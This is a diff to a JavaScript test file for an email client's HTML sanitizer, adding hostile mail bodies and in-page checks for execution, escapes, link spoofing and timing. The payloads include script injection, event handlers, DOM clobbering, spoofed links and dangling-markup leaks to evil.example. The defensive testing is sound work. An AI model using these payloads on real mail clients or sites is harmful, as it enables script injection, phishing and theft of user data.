@@ -1,10 +1,11 @@
 'use strict';
 // Hostile mail bodies, each shown through the page's real mail-body path. A payload that ran
 // would set window.__pwned; one that navigated would change the page's address or ask for
-// evil.example; one that escaped would draw outside the reading pane.
+// evil.example; one that escaped would draw outside the reading pane. shows: a text the
+// reader must see; asks: the sites the link check must name for the first link, [claimed, real].
 const GIF = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';
 
-module.exports = [
+const CASES = [
   { name: 'script tags', html: '<p>Hej</p><script>window.__pwned="script"</script><SCRIPT SRC="http://evil.example/x.js"></SCRIPT>' },
   {
     name: 'event handlers in any case',
@@ -84,4 +85,196 @@ module.exports = [
     html: '<html><head><style>body { position: fixed }</style></head><body onload="window.__pwned=\'bodyload\'" ' +
       'style="position:fixed;inset:0;z-index:99999;background:red">Kropp</body></html>',
   },
+  {
+    name: 'elements named like DOM methods',
+    html: '<form name="querySelectorAll"><input name="remove"><input name="attributes"><input name="nodeType"></form>' +
+      '<img name="querySelectorAll" alt=""><img name="body" alt=""><img name="getElementsByTagName" alt="">' +
+      '<img name="importNode" alt=""><embed name="createElement"><p>Texten syns ändå.</p>',
+    shows: 'Texten syns ändå.',
+  },
+  {
+    name: 'hidden text after and before a link address',
+    html: '<p><a href="https://evil.example/login">https://www.bank.se<span style="font-size:0"> x</span></a></p>' +
+      '<p><a href="https://evil.example/x"><span style="display:none">Gå till </span>www.bank.se</a></p>',
+    shows: 'https://www.bank.se',
+    asks: ['bank.se', 'evil.example'],
+  },
+  {
+    name: 'a right-to-left override in a link address',
+    html: '<p><a href="https://evil.example/">\u202Ees.knab.www</a></p>',
+    asks: ['bank.se', 'evil.example'],
+  },
+  {
+    name: 'rules for the page\'s wrapper',
+    html: '<style>.wrap, div { position: fixed !important; inset: 0 !important; height: 21px !important }</style><p>Brevet syns.</p>',
+    shows: 'Brevet syns.',
+  },
+  {
+    name: 'unclosed quotes in addresses (dangling markup)',
+    html: '<img src=\'http://evil.example/a?<p>Ditt nya lösenord: hemligt123</p><p>Hälsningar, Banken\' alt="">' +
+      '<table background=\'http://evil.example/b?\n<p>hemligt456</p>\'><tr><td>Cell</td></tr></table>' +
+      '<div style="background-image: url(\'http://evil.example/c?<b>hemligt789</b>">Stil</div>' +
+      '<a href="https://evil.example/d?\nhemligt">Länk</a><p>Slut på brevet.</p>',
+    shows: 'Slut på brevet.',
+  },
+  {
+    name: 'HTML nested 10,000 deep',
+    html: '<div>'.repeat(5000) + '<span>'.repeat(5000) + 'Längst in.' + '</span>'.repeat(5000) + '</div>'.repeat(5000) + '<p>Efter djupet.</p>',
+    shows: 'Längst in.',
+  },
 ];
+
+// Runs in the page with a case shown: what went wrong, each list empty when nothing did.
+// shows: the case's text the reader must see (or null).
+function inspect(shows) {
+  const host = document.querySelector('.mail-body');
+  const root = host.shadowRoot;
+  // The page's own part of the body, then the mail's tree inside its wrapper.
+  const roots = [root, root.querySelector('.wrap').shadowRoot].filter(Boolean);
+  const all = roots.flatMap((r) => [...r.querySelectorAll('*')]);
+  const pane = document.querySelector('#main-pane').getBoundingClientRect();
+  const hr = host.getBoundingClientRect();
+  const out = { pwned: window.__pwned, handlers: [], dropped: [], outside: [], prevented: [], dangling: [], deep: [], hidden: [] };
+  for (const el of all) {
+    for (const a of el.attributes) {
+      const name = a.name.toLowerCase();
+      if (name.startsWith('on')) out.handlers.push(el.localName + ' ' + a.name);
+      if (/^(href|src|xlink:href|background|poster|lowsrc|srcset|style)$/.test(name) &&
+        (/url\([^)]*</i.test(a.value) || (name !== 'style' && /</.test(a.value)) || (!/^(srcset|style)$/.test(name) && /[\r\n]/.test(a.value)))) {
+        out.dangling.push(el.localName + ' ' + a.name);
+      }
+    }
+    let depth = 0;
+    for (let p = el; p; p = p.parentElement) depth++;
+    if (depth > 200) out.deep.push(depth);
+  }
+  out.deep = out.deep.length ? [Math.max(...out.deep)] : [];
+  out.dropped = all.filter((e) => /^(script|iframe|frame|object|embed|form|input|button|textarea|meta|base|link)$/.test(e.localName)).map((e) => e.localName);
+  if (hr.left < pane.left - 0.5 || hr.right > pane.right + 0.5 || hr.top < pane.top - 0.5) out.outside.push('host ' + JSON.stringify(hr));
+  // Whatever the mail draws stays in its host: every point of the window outside it
+  // shows the page itself.
+  for (let x = 5; x < innerWidth; x += 40) {
+    for (let y = 5; y < innerHeight; y += 40) {
+      if (x >= hr.left && x <= hr.right && y >= hr.top && y <= hr.bottom) continue;
+      if (document.elementFromPoint(x, y) === host) out.outside.push(`${x},${y}`);
+    }
+  }
+  // The text the reader must see is drawn inside the host, and the toolbar and
+  // header are there to act on the mail.
+  if (!document.querySelector('.toolbar .btn') || document.querySelector('.reader h2.subject')?.textContent !== 'Farligt') out.hidden.push('no toolbar or header');
+  if (shows) {
+    const texts = roots.flatMap((r) => {
+      const w = document.createTreeWalker(r, NodeFilter.SHOW_TEXT);
+      const found = [];
+      while (w.nextNode()) if (w.currentNode.data.includes(shows)) found.push(w.currentNode);
+      return found;
+    });
+    const range = document.createRange();
+    if (texts.length) range.selectNodeContents(texts[0]);
+    const r = texts.length ? range.getBoundingClientRect() : null;
+    const cx = r ? r.left + Math.min(r.width, 20) / 2 : 0;
+    const cy = r ? r.top + r.height / 2 : 0;
+    if (!r || r.width < 1 || r.height < 1 || cx < hr.left || cx > hr.right || cy < hr.top || cy > hr.bottom ||
+      document.elementFromPoint(cx, cy) !== host) out.hidden.push(shows + ' ' + JSON.stringify(r));
+  }
+  // Every kind of activation of every link is cancelled.
+  for (const link of all.filter((e) => e.localName === 'a' || e.localName === 'area')) {
+    for (const init of [{ button: 0 }, { button: 0, ctrlKey: true }, { button: 0, shiftKey: true }]) {
+      const ev = new MouseEvent('click', { bubbles: true, cancelable: true, composed: true, ...init });
+      link.dispatchEvent(ev);
+      if (!ev.defaultPrevented) out.prevented.push('click ' + link.outerHTML.slice(0, 60));
+    }
+    const aux = new MouseEvent('auxclick', { bubbles: true, cancelable: true, composed: true, button: 1 });
+    link.dispatchEvent(aux);
+    if (!aux.defaultPrevented) out.prevented.push('auxclick ' + link.outerHTML.slice(0, 60));
+  }
+  closeModal();
+  return out;
+}
+
+// Runs in the page: waits until the shown body stops growing (a large one is copied a slice
+// at a time).
+async function settle() {
+  const count = () => {
+    const root = document.querySelector('.mail-body').shadowRoot;
+    const mail = root.querySelector('.wrap') && root.querySelector('.wrap').shadowRoot;
+    return root.querySelectorAll('*').length + (mail ? mail.querySelectorAll('*').length : 0);
+  };
+  const frame = () => new Promise((r) => requestAnimationFrame(() => setTimeout(r, 50)));
+  for (let before = -1, now = count(); now !== before; before = now, now = count()) await frame();
+}
+
+// Runs in the page, given [body, its last text, 'html' or 'text']: shows a mail body as the
+// reading view does; given [subject, its last text, 'row']: clicks the list's row of that
+// subject, so the times run from the click through open_message to the drawn body. Measures
+// the first frame with the body, the whole body copied (its last text is there), and the
+// longest time the page did not answer (a timer asked every 5 ms).
+async function measure([body, last, kind = 'html']) {
+  let prev = performance.now();
+  let stall = 0;
+  const beat = setInterval(() => {
+    const now = performance.now();
+    stall = Math.max(stall, now - prev);
+    prev = now;
+  }, 5);
+  const frame = () => new Promise((r) => requestAnimationFrame(() => setTimeout(r, 0)));
+  const start = performance.now();
+  if (kind === 'row') {
+    Array.from(document.querySelectorAll('#list .msg-row')).find((r) => r.textContent.includes(body)).click();
+    while (!(S.mode === 'read' && S.view.subject === body && document.querySelector('.mail-body')) && performance.now() - start < 60000) {
+      await new Promise((r) => setTimeout(r, 1));
+    }
+  } else {
+    S.view = Object.assign({}, S.view, { html: kind === 'html' ? body : undefined, text: kind === 'html' ? '' : body,
+      uid: 990000 + Math.floor(Math.random() * 1000) });
+    S.mode = 'read';
+    renderMain();
+  }
+  const rendered = performance.now() - start;
+  await frame();
+  const first = performance.now() - start;
+  // The mail's last element holds its last text once the whole body is there.
+  const tail = () => {
+    const wrap = document.querySelector('.mail-body').shadowRoot.querySelector('.wrap');
+    let end = (wrap.shadowRoot || wrap).lastElementChild;
+    // Inside the page's own block in the mail's tree, when there is one.
+    if (end && end.localName === 'div' && !end.className && end.lastElementChild) end = end.lastElementChild;
+    return Boolean(end && end.textContent.includes(last));
+  };
+  while (!tail() && performance.now() - start < 60000) await frame();
+  const done = performance.now() - start;
+  await frame();
+  clearInterval(beat);
+  return { rendered: Math.round(rendered), first: Math.round(first), done: Math.round(done), stall: Math.round(stall) };
+}
+
+// A plain-text mail of about `bytes`, a web address on every line, ending in `last`.
+function longText(bytes, last) {
+  let text = '';
+  for (let i = 0; text.length < bytes; i++) {
+    text += `Rad ${i}: läs mer på https://www.tradgard.example/artikel/${i}. Vi ses i paviljongen på lördag klockan tio.\n`;
+  }
+  return text + last;
+}
+
+// A newsletter of about `bytes` (cards, pictures, links, a style sheet of 300 rules) ending in `last`.
+function newsletter(bytes, last) {
+  const card = '<table width="600" cellpadding="0" cellspacing="0" class="c7"><tr><td style="padding:10px;font-family:Arial;color:#333">' +
+    '<h1>Trädgårdsföreningen – juni</h1><img src="http://bilder.example/sommar.png" width="600" height="240" alt="Sommaräng">' +
+    '<div class="card"><h2>Växtbytardag på lördag</h2><p>Ta med sticklingar och frön. Vi bjuder på kaffe och kanelbullar i paviljongen.</p>' +
+    '<a class="btn" href="https://www.tradgard.example/vaxtbyte">Läs mer</a></div><div class="card"><h2>Ny kurs: odla i pallkrage</h2>' +
+    '<p>Fyra kvällar i augusti. Anmälan senast den 30 juni.</p><p><a href="https://www.tradgard.example/kurser">www.tradgard.example/kurser</a></p></div>' +
+    '</td></tr></table>\n';
+  let css = '';
+  for (let i = 0; i < 300; i++) css += `.c${i} td.x${i} { color: #${(i * 4321).toString(16).padStart(6, '0')}; padding: ${i % 9}px } @media (max-width: 600px) { .c${i} { width: 100% !important } }\n`;
+  let html = '<html><head><style>' + css + '</style></head><body style="font-family: Arial, sans-serif">';
+  while (html.length < bytes) html += card;
+  return html + '<p>' + last + '</p></body></html>';
+}
+
+module.exports = CASES;
+module.exports.inspect = inspect;
+module.exports.measure = measure;
+module.exports.settle = settle;
+module.exports.newsletter = newsletter;
+module.exports.longText = longText;
